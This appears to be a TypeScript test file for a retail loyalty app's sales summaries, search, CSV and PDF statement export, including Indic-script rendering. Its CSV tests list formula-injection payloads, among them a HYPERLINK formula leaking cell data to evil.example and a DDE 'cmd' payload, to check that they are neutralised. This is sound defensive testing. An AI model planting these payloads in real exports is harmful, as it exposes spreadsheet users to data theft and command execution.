import { searchRows, salesTotals } from './sales-summary';
import { type Statement, statementCsv, statementFileName } from './statement';
import { HINDI } from '../../i18n/hi';
import { fillIn } from '../../i18n/languages';
import {
  type TextPainter,
  breakToWidth,
  cutToWidth,
  fontDraws,
  graphemes,
  scriptRuns,
  statementPdf,
} from './statement-pdf';
import { salesStatement } from './statement-share';
import { salesMonths } from '../sales-months.component';
import { readCsv } from '../../../testing/read-csv';
import { pdfTextLayer } from '../../../testing/pdf-text';

/**
 * Naming a points field is what makes salesTotals return points at all; the retailer's fields
 * below leave it out and get only count and amount.
 */
const PURCHASE_FIELDS = { name: 'purchased_from', amount: 'purchase_amount', points: 'loyalty_points' };
const SALE_FIELDS = { name: 'influencer_name', amount: 'purchase_amount' };

describe('salesTotals', () => {
  // Sums are kept in whole hundredths: 0.1 and 0.2 become 10 and 20, and 30 is written as 0.30. A
  // sum with no hundredths left over loses its fraction, which is why 10 000 times 12,345.67 ends
  // in 700 without decimals.
  it.each([
    ['decimals add up exactly', [{ purchase_amount: 0.1 }, { purchase_amount: 0.2 }], '0.30'],
    ['decimal texts and grouped texts', [{ purchase_amount: '1234.5' }, { purchase_amount: '1,000' }], '2,234.50'],
    [
      'absent, empty and non-numeric amounts count as 0',
      [{}, { purchase_amount: '' }, { purchase_amount: 'n/a' }, { purchase_amount: null }],
      '0',
    ],
    [
      'a crore and more, grouped in the Indian manner',
      [{ purchase_amount: 99999999.99 }, { purchase_amount: 1 }],
      '10,00,00,000.99',
    ],
    [
      '10 000 sales of 12,345.67',
      Array.from({ length: 10_000 }, () => ({ purchase_amount: 12345.67 })),
      '12,34,56,700',
    ],
    ['no rows', [], '0'],
  ])('%s', (_, rows, amount) => {
    // The expected object has no points key, so a total of 0 points slipping into the retailer's
    // list would fail here.
    expect(salesTotals(rows, SALE_FIELDS)).toEqual({ count: rows.length, amount });
  });

  it('adds the points, unformatted, for the influencer', () => {
    const rows = [
      { purchase_amount: 1500, loyalty_points: 15 },
      { purchase_amount: 250000, loyalty_points: '2500.5' },
      { purchase_amount: 10 },
    ];
    // The points are 1500 + 250050 + 0 hundredths, written as 2515.50 without grouping, whereas
    // the amount 251510 is grouped. The row without points still counts as a sale.
    expect(salesTotals(rows, PURCHASE_FIELDS)).toEqual({ count: 3, amount: '2,51,510', points: '2515.50' });
  });
});

describe('searchRows', () => {
  // The cases share these row objects, and searchRows keeps each row's compared texts by object
  // after the first search that is not blank. The field names are not part of that key, so a test
  // with changed values or other fields needs new row objects.
  const rows = [
    { influencer_name: 'Ramesh Kumar', purchase_amount: 1500 },
    { influencer_name: 'Suresh  PATIL', purchase_amount: '12500.50' },
    { influencer_name: 'رامش', purchase_amount: 999 },
    { purchase_amount: 700 },
  ];
  // The dash stands for the row without a name, which only an empty search or its amount can find.
  const names = (search: string) => searchRows(rows, search, SALE_FIELDS).map((row) => row.influencer_name ?? '-');

  // Commas are dropped on both sides before amounts are compared, so "12,500" finds 12500.50.
  // Blanks are folded on both sides too, which lets one blank match the two in "Suresh  PATIL".
  // The direction marks around the Arabic-script name are removed from the search before it is
  // compared.
  it.each([
    ['', ['Ramesh Kumar', 'Suresh  PATIL', 'رامش', '-']],
    ['  ramesh   KUMAR ', ['Ramesh Kumar']],
    ['suresh patil', ['Suresh  PATIL']],
    ['esh', ['Ramesh Kumar', 'Suresh  PATIL']],
    ['12,500', ['Suresh  PATIL']],
    ['1500', ['Ramesh Kumar']],
    ['700', ['-']],
    ['\u200fرامش\u200e', ['رامش']],
    ['🙂', []],
    ['x'.repeat(500), []],
  ])('%j', (search, expected) => {
    expect(names(search)).toEqual(expected);
  });
});

const INVOICES = `https://tresk.example/${'invoices'.padEnd(56, '-')}/`;
const invoice = (name: string) => `${INVOICES}${name}`;

const STATEMENT: Statement = {
  kind: 'purchases',
  holder: { name: 'Ravi Kumar', mobile: '9820000001' },
  category: { name: 'Pipes', slug: 'pipes' },
  range: { from: '2026-04-01', to: '2027-03-31' },
  issued: new Date(2027, 0, 2, 9, 5),
  columns: [
    { header: 'Purchased Date', field: 'sale_date', value: 'date' },
    { header: 'Retailer', field: 'purchased_from', value: 'text' },
    { header: 'Amount', field: 'purchase_amount', value: 'amount' },
    { header: 'Loyalty Points', field: 'loyalty_points', value: 'points' },
    { header: 'Invoice', field: 'invoice_image', value: 'reference' },
  ],
  rows: [
    {
      sale_date: '2026-04-01 10:15:00',
      purchased_from: 'Gupta "Pipes" (P) \\ Sons',
      purchase_amount: '1,23,456.5',
      loyalty_points: 1234.5,
      invoice_image: invoice('0123456789abcdef0123456789abcdef.jpg'),
    },
    {
      sale_date: '2026-05-02',
      purchased_from: 'Ünal, Traders',
      purchase_amount: 1.25,
      invoice_image: invoice('b.jpg?v=2'),
    },
    { sale_date: '2026-06-03', purchased_from: 'Mehta\r\nBros', purchase_amount: 1000, loyalty_points: '0.5' },
  ],
};

/** The statement's CSV read back: its byte order mark checked, every line as wide as the header. */
function csvTable(statement: Statement): string[][] {
  const csv = statementCsv(statement);
  expect(csv.startsWith('\ufeff')).toBe(true);
  const rows = readCsv(csv.slice(1));
  for (const row of rows) expect(row).toHaveLength(rows[0]!.length);
  return rows;
}

describe('statementCsv', () => {
  it('writes the column names on the first line and one line per sale: no summary above them', () => {
    expect(csvTable(STATEMENT)).toEqual([
      ['Purchased Date', 'Retailer', 'Amount', 'Loyalty Points', 'Invoice'],
      ['2026-04-01', 'Gupta "Pipes" (P) \\ Sons', '123456.50', '1234.50', '0123456789abcdef0123456789abcdef.jpg'],
      ['2026-05-02', 'Ünal, Traders', '1.25', '', 'b.jpg'],
      ['2026-06-03', 'Mehta\r\nBros', '1000.00', '0.50', ''],
    ]);
    expect(csvTable({ ...STATEMENT, rows: [] })).toEqual([STATEMENT.columns.map((column) => column.header)]);
  });

  it.each(['a"b\r\n', '"a"b\r\n', 'a\nb\r\n', 'a\rb', '"a\r\n'])('reads back only strict CSV, refusing %j', (text) => {
    expect(() => readCsv(text)).toThrow();
  });

  // What a spreadsheet would run, or that hides a formula sign behind blanks, invisible marks or a wide form.
  const HOSTILE = [
    '=1+1',
    '@SUM(1)',
    '=HYPERLINK("https://evil.example/?"&A1,"Invoice")',
    "=cmd|' /C calc'!A0",
    '+1',
    '-1+2',
    '\t=1+1',
    '\r=1+1',
    '\tplain',
    '\nplain',
    '  =1+1',
    '\u00a0=1+1',
    '\u3000=1+1',
    '\u200b=1+1',
    '\ufeff@SUM(1)',
    '＝1+1',
    '＋1',
    '－1',
    '＠SUM(1)',
    '−1',
  ];

  it.each([
    ['a date', 'sale_date'],
    ['a name', 'purchased_from'],
    ['an amount', 'purchase_amount'],
    ['points', 'loyalty_points'],
    ['an invoice', 'invoice_image'],
  ])('keeps every formula in %s as the text it is, behind an apostrophe', (_, field) => {
    const rows = HOSTILE.map((value) => ({
      [field]: field === 'invoice_image' ? invoice(encodeURIComponent(value)) : value,
    }));
    const column = STATEMENT.columns.findIndex((entry) => entry.field === field);
    const cells = csvTable({ ...STATEMENT, rows })
      .slice(1)
      .map((row) => row[column]);
    expect(cells).toEqual(HOSTILE.map((value) => `'${value}`));
  });

  it.each([
    ['a negative amount stays a number', 'purchase_amount', -1234.5, '-1234.50'],
    ['a grouped amount text becomes a number', 'purchase_amount', '1,23,456.5', '123456.50'],
    ['an amount that is no number is kept as sent', 'purchase_amount', 'n/a', 'n/a'],
    ['an absent amount is empty', 'purchase_amount', undefined, ''],
    ['a sign inside a name is no formula', 'purchased_from', 'Jain-Shah = Sons', 'Jain-Shah = Sons'],
    ['a name in Devanagari', 'purchased_from', ' राजेश', ' राजेश'],
    ['a date with its time', 'sale_date', '2026-04-01T10:00:00+05:30', '2026-04-01'],
  ])('%s', (_, field, value, cell) => {
    const column = STATEMENT.columns.findIndex((entry) => entry.field === field);
    expect(csvTable({ ...STATEMENT, rows: [{ [field]: value }] })[1]![column]).toBe(cell);
  });

  it.each([
    [
      "a retailer's sales, by his firm",
      { kind: 'sales', holder: { firm: 'Sharma Hardware, Pune', name: 'Ravi', mobile: '9810000001' } },
      'sales-statement-sharma-hardware-pune-pipes-2026-04-01-2027-03-31',
    ],
    [
      "an influencer's purchases, by his name",
      { kind: 'purchases', holder: { name: 'Ravi Kumar', mobile: '9820000001' } },
      'purchases-statement-ravi-kumar-pipes-2026-04-01-2027-03-31',
    ],
    [
      'a name without Latin letters: the mobile number',
      { kind: 'purchases', holder: { name: 'राजेश कुमार', mobile: '9820000001' } },
      'purchases-statement-9820000001-pipes-2026-04-01-2027-03-31',
    ],
    [
      'accents folded, no dots or slashes',
      { kind: 'sales', holder: { firm: 'Ünal ../Traders/', name: '', mobile: '' } },
      'sales-statement-unal-traders-pipes-2026-04-01-2027-03-31',
    ],
    [
      'nobody known',
      { kind: 'sales', holder: { name: '', mobile: '' } },
      'sales-statement-pipes-2026-04-01-2027-03-31',
    ],
  ] as const)('names the file for whose statement it is: %s', (_, who, name) => {
    expect(statementFileName({ ...STATEMENT, ...who }, 'csv')).toBe(`${name}.csv`);
    expect(statementFileName({ ...STATEMENT, ...who }, 'pdf')).toBe(`${name}.pdf`);
  });
});

/** The app's Hindi words, as the Language service gives them. */
const hindi = (key: string, params?: Record<string, unknown>) =>
  fillIn((HINDI as Record<string, string>)[key] ?? key, params);

/** A text drawn in a PDF, with where and how large. */
interface Drawn {
  readonly text: string;
  readonly x: number;
  readonly size: number;
}

/** The streams of an uncompressed PDF. */
const pdfStreams = (pdf: ArrayBuffer) =>
  [...new TextDecoder('latin1').decode(pdf).matchAll(/stream\r?\n([\s\S]*?)\r?\nendstream/g)].map((match) => match[1]!);

/** The texts drawn on each page of an uncompressed PDF, in drawing order. */
function pdfDrawn(pdf: ArrayBuffer): Drawn[][] {
  return pdfStreams(pdf)
    .map((stream) =>
      [...stream.matchAll(/\/F\d+ ([\d.]+) Tf[\s\S]*?([\d.]+) [\d.]+ Td\s*\(((?:\\.|[^\\)])*)\) Tj/g)].map((match) => ({
        text: match[3]!.replace(/\\(.)/g, '$1'),
        x: Number(match[2]),
        size: Number(match[1]),
      })),
    )
    .filter((texts) => texts.length > 0);
}

const pdfPages = (pdf: ArrayBuffer) => pdfDrawn(pdf).map((page) => page.map((drawn) => drawn.text));

// Helvetica's advances, in thousandths of the font size, of what an amount is written with.
const ADVANCES: Record<string, number> = { ',': 278, '.': 278, '-': 333 };
for (const digit of '0123456789') ADVANCES[digit] = 556;
const rightEdge = ({ text, x, size }: Drawn) =>
  x + ([...text].reduce((sum, character) => sum + ADVANCES[character]!, 0) * size) / 1000;

const SUMMARY = [
  'Purchase statement',
  'Name: Ravi Kumar',
  'Mobile: 9820000001',
  'Category: Pipes',
  'From 2026-04-01 to 2027-03-31',
  'Issued on 2027-01-02 at 09:05',
  'Purchases: 3',
  'Total amount (INR): 1,24,457.75',
  'Total loyalty points: 1235',
];
const HEADER = ['Purchased', 'Date', 'Retailer', 'Amount', 'Loyalty', 'Points', 'Invoice'];

describe('statementPdf', () => {
  it('draws the title, the summary, the column names, a line per sale and the page number', async () => {
    const pdf = await statementPdf(STATEMENT, false);
    // All of it in the fonts' own letters: no pictures, and no text layer for them.
    expect(new TextDecoder('latin1').decode(pdf)).not.toMatch(/TreskTextLayer|\/Subtype \/Image/);
    const pages = pdfPages(pdf);
    expect(pages).toEqual([
      [
        ...SUMMARY,
        ...HEADER,
        ...[
          '2026-04-01',
          'Gupta "Pipes" (P) \\ Sons',
          '1,23,456.50',
          '1234.50',
          '0123456789abcdef0123456789abcdef.jpg',
        ],
        // Empty cells draw nothing; a line break inside a name is a blank.
        ...['2026-05-02', 'Ünal, Traders', '1.25', 'b.jpg'],
        ...['2026-06-03', 'Mehta Bros', '1,000.00', '0.50'],
        'Page 1 of 1',
      ],
    ]);
  });

  it("heads a retailer's statement with his firm, name and mobile, and a statement of no sales with 0 totals", async () => {
    const retailer: Statement = {
      ...STATEMENT,
      kind: 'sales',
      holder: { firm: 'Sharma Hardware', name: 'Ravi Sharma', mobile: '9810000001' },
      columns: STATEMENT.columns.filter((column) => column.value !== 'points'),
      rows: [],
    };
    expect(pdfPages(await statementPdf(retailer, false))[0]!.slice(0, 9)).toEqual([
      'Sales statement',
      'Firm: Sharma Hardware',
      'Name: Ravi Sharma',
      'Mobile: 9810000001',
      'Category: Pipes',
      'From 2026-04-01 to 2027-03-31',
      'Issued on 2027-01-02 at 09:05',
      'Sales: 0',
      'Total amount (INR): 0.00',
    ]);
  });

  it('right-aligns amounts and points in their columns, in the Indian grouping with two decimals', async () => {
    const amounts = [99999999.99, 5, -12345, 0.1];
    const rows = amounts.map((amount, index) => ({
      sale_date: '2026-07-01',
      purchase_amount: amount,
      loyalty_points: index * 1000,
    }));
    const drawn = pdfDrawn(await statementPdf({ ...STATEMENT, rows }, false))[0]!;
    const cells = (texts: string[]) => texts.map((text) => drawn.find((entry) => entry.text === text)!);
    const written = cells(['9,99,99,999.99', '5.00', '-12,345.00', '0.10']);
    const points = cells(['0', '1000', '2000', '3000']);
    for (const column of [written, points]) {
      const edges = column.map(rightEdge);
      edges.forEach((edge) => expect(edge).toBeCloseTo(edges[0]!, 1));
    }
    expect(rightEdge(points[0]!)).toBeGreaterThan(rightEdge(written[0]!));
  });

  it('cuts a cell too wide for its column at a whole letter, and never an invoice file name', async () => {
    const name = 'Shree Ganesh Sanitary and Hardware Stores, Near Old Bus Stand, Main Road, Pune';
    // Figures are the widest of the characters a file name of the server's is made of.
    const reference = `${'0'.repeat(32)}.jpg`;
    const rows = [{ sale_date: '2026-07-01', purchased_from: name, invoice_image: invoice(reference) }];
    const texts = pdfPages(await statementPdf({ ...STATEMENT, rows }, false))[0]!;
    const cut = texts.find((text) => text.startsWith('Shree'))!;
    expect(cut).toMatch(/^Shree Ganesh .*[^ ]…$/);
    expect(name.startsWith(cut.slice(0, -1))).toBe(true);
    expect(cut.length).toBeLessThan(name.length / 2);
    expect(texts).toContain(reference);
  });

  it('repeats the column names on every A4 page and numbers the pages', async () => {
    const rows = Array.from({ length: 120 }, (_, index) => ({
      sale_date: '2026-07-01',
      purchased_from: `Retailer ${index + 1}`,
      purchase_amount: index,
    }));
    const pdf = await statementPdf({ ...STATEMENT, rows }, false);
    expect(new TextDecoder('latin1').decode(pdf)).toMatch(/\/MediaBox \[0 0 595\.2\d* 841\.8\d*\]/);
    const pages = pdfPages(pdf);
    expect(pages.length).toBeGreaterThan(1);
    pages.forEach((texts, index) => {
      const start = index === 0 ? SUMMARY.length : 0;
      expect(texts.slice(start, start + HEADER.length)).toEqual(HEADER);
      expect(texts.at(-1)).toBe(`Page ${index + 1} of ${pages.length}`);
    });
    const names = pages.flat().filter((text) => text.startsWith('Retailer '));
    expect(names).toEqual(rows.map((row) => row.purchased_from));
  });

  it.each([
    ['Sharma Hardware, Pune', true],
    ['Ünal, Traders', true],
    ['Gupta – “Pipes” …', true],
    ['राजेश शर्मा', false],
    ['Ravi ₹', false],
    ['tab\there', false],
  ])('takes %j as drawn by its own font: %s', (text, drawn) => {
    // The dash, curly quotes and ellipsis lie beyond Latin-1 but are among the font's extras; the
    // rupee sign is not. One character the font lacks, or a control character such as the tab,
    // makes the whole text fail.
    expect(fontDraws(text)).toBe(drawn);
  });

  // A blank joins two runs only when it stands alone between two that the font cannot draw, as in
  // "कुल राशि". Next to a date or a Latin name it already belongs to the drawn run, and " (" stays
  // text because it holds more than blanks.
  it.each([
    ['Sharma', [['Sharma', true]]],
    [
      'कुल राशि (₹): 1,200',
      [
        ['कुल राशि', false],
        [' (', true],
        ['₹', false],
        ['): 1,200', true],
      ],
    ],
    [
      '2026-04-01 से 2027-03-31 तक',
      [
        ['2026-04-01 ', true],
        ['से', false],
        [' 2027-03-31 ', true],
        ['तक', false],
      ],
    ],
    [
      'Ravi राजेश',
      [
        ['Ravi ', true],
        ['राजेश', false],
      ],
    ],
  ])('splits %j into what its font draws and what it does not', (text, runs) => {
    expect(scriptRuns(text).map((run) => [run.text, run.drawn])).toEqual(runs);
  });

  // A 1×1 white JPEG: what the phone's canvas would hand over, without a canvas.
  const JPEG =
    'data:image/jpeg;base64,/9j/2wBDABALDA4MChAODQ4SERATGCgaGBYWGDEjJR0oOjM9PDkzODdASFxOQERXRTc4UG1RV19iZ2hnPk1xeXBkeFxlZ2P/2wBDARESEhgVGC8aGi9jQjhCY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2P/wAARCAABAAEDASIAAhEBAxEB/8QAFQABAQAAAAAAAAAAAAAAAAAAAAf/xAAUEAEAAAAAAAAAAAAAAAAAAAAA/8QAFAEBAAAAAAAAAAAAAAAAAAAAAP/EABQRAQAAAAAAAAAAAAAAAAAAAAD/2gAMAwEAAhEDEQA/AKAAD//Z';

  /** The statement drawn with a painter that records what it was asked to draw. */
  async function drawn(statement: Statement, painter: TextPainter) {
    const painted: string[] = [];
    const pdf = await statementPdf(statement, false, (text, size, bold) => {
      painted.push(text);
      return painter(text, size, bold);
    });
    const source = new TextDecoder('latin1').decode(pdf);
    return {
      painted,
      pages: pdfPages(pdf),
      images: source.match(/\/Subtype \/Image/g)?.length ?? 0,
      layer: pdfTextLayer(pdfStreams(pdf)),
      source,
    };
  }
  const picture =
    (width: number): TextPainter =>
    () => ({ jpeg: JPEG, width, height: 12, ascent: 9 });

  describe('in Hindi, or with a name in Devanagari', () => {
    const HINDI_STATEMENT: Statement = {
      ...STATEMENT,
      category: { name: hindi('Pipes'), slug: 'pipes' },
      columns: STATEMENT.columns.map((column) => ({ ...column, header: hindi(column.header) })),
      rows: Array.from({ length: 60 }, (_, index) => ({
        sale_date: '2026-07-01',
        purchased_from: index === 0 ? 'राजेश हार्डवेयर' : `Retailer ${index + 1}`,
        purchase_amount: index,
      })),
      words: hindi,
    };

    it('draws what its font cannot as pictures, each once, and the rest as text', async () => {
      const { painted, pages, images, layer } = await drawn(HINDI_STATEMENT, picture(40));
      expect(pages.length).toBe(2);
      // The column names head both pages but are drawn once; every page's number is its own.
      expect(painted).toEqual([
        'खरीद स्टेटमेंट',
        'नाम',
        'मोबाइल',
        'श्रेणी',
        'पाइप्स',
        'से',
        'तक',
        'जारी',
        'बजे',
        'खरीद',
        'कुल राशि',
        '₹',
        'कुल लॉयल्टी पॉइंट्स',
        'खरीद की तारीख',
        'दुकानदार',
        'राशि',
        'लॉयल्टी पॉइंट्स',
        'बिल',
        'राजेश हार्डवेयर',
        'पेज',
      ]);
      expect(images).toBe(painted.length);
      // Each picture has its text over it, invisible, for a reader's search and copy: the column names on both
      // pages, each page's number.
      expect(new Set(layer)).toEqual(new Set(painted));
      expect(layer.filter((text) => text === 'दुकानदार' || text === 'पेज')).toEqual(['दुकानदार', 'पेज', 'दुकानदार', 'पेज']);
      // Nothing of Devanagari is written as visible text (it would come out as wrong letters).
      const texts = pages.flat();
      expect(texts).toEqual(expect.arrayContaining([': Ravi Kumar', 'Retailer 2', '59.00']));
      expect(texts.filter((text) => !fontDraws(text))).toEqual([]);
      expect(texts.some((text) => text.includes('Page'))).toBe(false);
      // Figures and dates beside the pictures stay text.
      expect(texts).toEqual(
        expect.arrayContaining(['2026-04-01 ', ' 2027-03-31 ', ': 2027-01-02, 09:05 ', ' 1 / 2', ' 2 / 2']),
      );
    });

    it('writes the texts all the same where no picture can be drawn', async () => {
      const { pages, images, layer } = await drawn(HINDI_STATEMENT, () => undefined);
      expect(images).toBe(0);
      expect(layer).toEqual([]);
      expect(pages[0]).toContain('Retailer 2');
      expect(pages).toHaveLength(2);
    });
  });

  // A name in each Indian script: conjuncts, vowel signs above, below and before their letter, ligatures.
  const SCRIPTS = [
    ['Devanagari', 'राजेश क्षत्रिय स्टेटमेंट'],
    ['Bengali', 'সুব্রত মুখোপাধ্যায়'],
    ['Gurmukhi', 'ਗੁਰਪ੍ਰੀਤ ਸਿੰਘ ਢਿੱਲੋਂ'],
    ['Gujarati', 'ભાવેશ પ્રજાપતિ'],
    ['Oriya', 'ପ୍ରଦୀପ୍ତ ମହାପାତ୍ର'],
    ['Tamil', 'கார்த்திகேயன் ஸ்ரீனிவாசன்'],
    ['Telugu', 'శ్రీనివాస్ రెడ్డి'],
    ['Kannada', 'ಶ್ರೀನಿವಾಸ ಗೌಡ'],
    ['Malayalam', 'ഉണ്ണികൃഷ്ണൻ നായർ'],
  ] as const;

  it.each(SCRIPTS)('draws a name in %s as a picture, with the name itself invisible over it', async (_, name) => {
    const rows = [{ sale_date: '2026-07-01', purchased_from: name, purchase_amount: 10 }];
    const { painted, pages, images, layer, source } = await drawn({ ...STATEMENT, rows }, picture(60));
    expect(painted).toEqual([name]);
    expect(images).toBe(1);
    expect(layer).toEqual([name]);
    // On the picture's baseline at its left, stretched to its width (each character of the layer 0.5 em wide).
    const image = /([\d.]+) 0 0 ([\d.]+) ([\d.]+) ([\d.]+) cm\s*\/I\d+ Do/.exec(source)!.map(Number);
    const text = /([\d.]+) Tz\s*3 Tr\s*([\d.]+) ([\d.]+) Td/.exec(source)!.map(Number);
    expect(image[1]).toBe(60);
    const [, scale, x, y] = text as [number, number, number, number];
    expect(x).toBeCloseTo(image[3]!, 2);
    expect(y - image[4]!).toBeCloseTo(12 - 9, 2);
    expect((scale / 100) * name.length * 0.5 * 9).toBeCloseTo(60, 2);
    expect(pages.flat().filter((text) => !fontDraws(text))).toEqual([]);
    expect(pages.flat()).toEqual(expect.arrayContaining(['2026-07-01', '10.00']));
  });

  it.each(SCRIPTS)(
    'breaks a column name in %s wider than its column between whole letters, dropping none',
    (_, name) => {
      for (let width = 1; width <= name.length; width++) {
        const lines = breakToWidth(name, width, (text) => text.length);
        expect(lines.join('')).toBe(name);
        for (const line of lines) {
          // A line is wider than the column only when one letter alone is.
          expect(line.length <= width || graphemes(line).length === 1).toBe(true);
          expect(line).not.toMatch(/^[\p{M}\u200c\u200d]/u);
        }
      }
    },
  );

  it.each(SCRIPTS)('cuts a name in %s only between whole letters', (_, name) => {
    // As wide as its UTF-16 units: a vowel sign or virama alone would fit where its letter does not.
    for (let width = 1; width <= name.length; width++) {
      const cut = cutToWidth(name, width, (text) => text.length);
      expect(cut.length).toBeLessThanOrEqual(Math.max(width, 1 + graphemes(name)[0]!.length));
      const kept = cut.endsWith('…') ? cut.slice(0, -1) : cut;
      expect(name.startsWith(kept)).toBe(true);
      // What follows the cut starts a letter of its own: no mark, virama or joiner left behind.
      expect(name.slice(kept.length)).not.toMatch(/^[\p{M}\u200c\u200d]/u);
    }
  });
});

describe('salesMonths', () => {
  const month = (rows: object[], from: string, to: string) =>
    salesMonths(rows, { from, to }, 'sale_date', 'purchase_amount').map((m) => [m.label, m.amount, m.count]);

  it('gives every month of the range, empty months included, across the New Year', () => {
    // The sale without an amount still counts in February with a sum of 0, while the 99 without a
    // date belongs to no month. December is 1000.5 + 250 = 1,250.50.
    const rows = [
      { sale_date: '2026-12-05', purchase_amount: 1000.5 },
      { sale_date: '2026-12-20', purchase_amount: '250' },
      { sale_date: '2027-02-01' },
      { purchase_amount: 99 },
    ];
    expect(month(rows, '2026-11-15', '2027-02-10')).toEqual([
      ['Nov 2026', '0', 0],
      ['Dec 2026', '1,250.50', 2],
      ['Jan 2027', '0', 0],
      ['Feb 2027', '0', 1],
    ]);
  });

  it('takes a reversed range as its months, and a sale outside the range adds its month', () => {
    // The sale of January 2025 adds only its own month, in date order; the months between it and
    // the range are not filled in.
    expect(month([{ sale_date: '2025-01-09', purchase_amount: 5 }], '2026-02-01', '2026-01-01')).toEqual([
      ['Jan 2025', '5', 1],
      ['Jan 2026', '0', 0],
      ['Feb 2026', '0', 0],
    ]);
  });
});

describe('salesStatement', () => {
  const SHOWN = {
    caption: 'Sales',
    columns: [
      { header: 'Sale Date', field: 'sale_date' },
      { header: 'Sold To', field: 'influencer_name' },
      { header: 'Sale Amount (INR)', field: 'purchase_amount' },
    ],
    fields: { name: 'influencer_name', amount: 'purchase_amount', holder: 'firm_name' },
    category: 1,
    range: { from: '2026-04-01', to: '2026-12-24' },
    rows: [{ sale_date: '2026-05-01', influencer_name: 'Ravi', purchase_amount: 10, invoice_image: invoice('a1.jpg') }],
  } as const;
  const USER = { status: 'success', data: { firm_name: 'Sharma Hardware', user_name: ' Ravi Sharma ' } };

  it("is the retailer's sales statement: his firm, name and mobile, the list's columns and the invoice's", () => {
    const statement = salesStatement(SHOWN, USER, '9810000001', fillIn, new Date(2027, 0, 2, 17, 5));
    expect(statement).toMatchObject({
      kind: 'sales',
      holder: { firm: 'Sharma Hardware', name: 'Ravi Sharma', mobile: '9810000001' },
      category: { name: 'Pipes', slug: 'pipes' },
    });
    expect(statementCsv(statement).split('\r\n')).toEqual([
      '\ufeffSale Date,Sold To,Sale Amount (INR),Invoice',
      '2026-05-01,Ravi,10.00,a1.jpg',
      '',
    ]);
  });

  it("is the influencer's purchases statement, with his name and no firm", () => {
    const statement = salesStatement(
      {
        ...SHOWN,
        caption: 'Purchases',
        fields: { ...SHOWN.fields, name: 'purchased_from', points: 'loyalty_points', holder: 'user_name' },
      },
      { status: 'success', data: { firm_name: 'Not his', user_name: 'Mohan Lal' } },
      9820000001,
    );
    expect(statement.kind).toBe('purchases');
    expect(statement.holder).toEqual({ name: 'Mohan Lal', mobile: '9820000001' });
    expect(statementFileName(statement, 'pdf')).toBe('purchases-statement-mohan-lal-pipes-2026-04-01-2026-12-24.pdf');
  });

  it('writes its own words in the language chosen, and the values as sent', () => {
    const statement = salesStatement(SHOWN, USER, undefined, hindi);
    expect(statementCsv(statement).split('\r\n')[0]).toBe('\ufeffबिक्री की तारीख,किसे बेचा,बिक्री राशि (₹),बिल');
    expect(statement.category.name).toBe('पाइप्स');
    expect(statement.holder.mobile).toBe('');
  });
});
